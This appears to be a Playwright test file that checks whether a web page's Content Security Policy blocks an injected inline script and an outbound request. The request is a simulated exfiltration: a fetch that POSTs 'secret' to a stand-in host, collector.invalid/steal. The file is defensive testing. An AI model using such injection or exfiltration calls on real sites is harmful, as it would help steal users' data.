/*
 * Breaks the page's policy on purpose in two ways, with an inline script and a request to an
 * unnamed host, and checks that the browser blocks each and records a violation. Each test then
 * empties the shared list of violations.
 */
import { expect, type PolicyViolation, test } from './fixtures/test';

/** Takes the violations a test provoked on purpose out of the list every test is checked against. */
function takeViolations(violations: PolicyViolation[]): PolicyViolation[] {
  // Emptying the array in place matters, since whoever else holds it must see it empty too.
  return violations.splice(0, violations.length);
}

test.describe('the security policy', () => {
  test('keeps a script injected into the page from running', async ({ page, policyViolations }) => {
    await page.goto('./');
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injectedRan = true';
      document.head.append(script);
      await new Promise((resolve) => setTimeout(resolve, 100));
      return (window as unknown as { __injectedRan?: boolean }).__injectedRan === true;
    });
    expect(ran).toBe(false);
    await expect.poll(() => policyViolations.map((v) => v.directive)).toContain('script-src-elem');
    takeViolations(policyViolations);
  });

  test('refuses a connection to a host the definition does not name', async ({ page, policyViolations }) => {
    await page.goto('./');
    const outcome = await page.evaluate(async () => {
      try {
        await fetch('https://collector.invalid/steal', { method: 'POST', body: 'secret' });
        return 'sent';
      } catch {
        return 'refused';
      }
    });
    expect(outcome).toBe('refused');
    // A name in .invalid never resolves, so the fetch would fail without a policy as well; the
    // recorded violation shows what stopped it.
    await expect
      .poll(() => policyViolations.map((v) => [v.directive, v.blocked]))
      .toContainEqual(['connect-src', 'https://collector.invalid/steal']);
    takeViolations(policyViolations);
  });
});
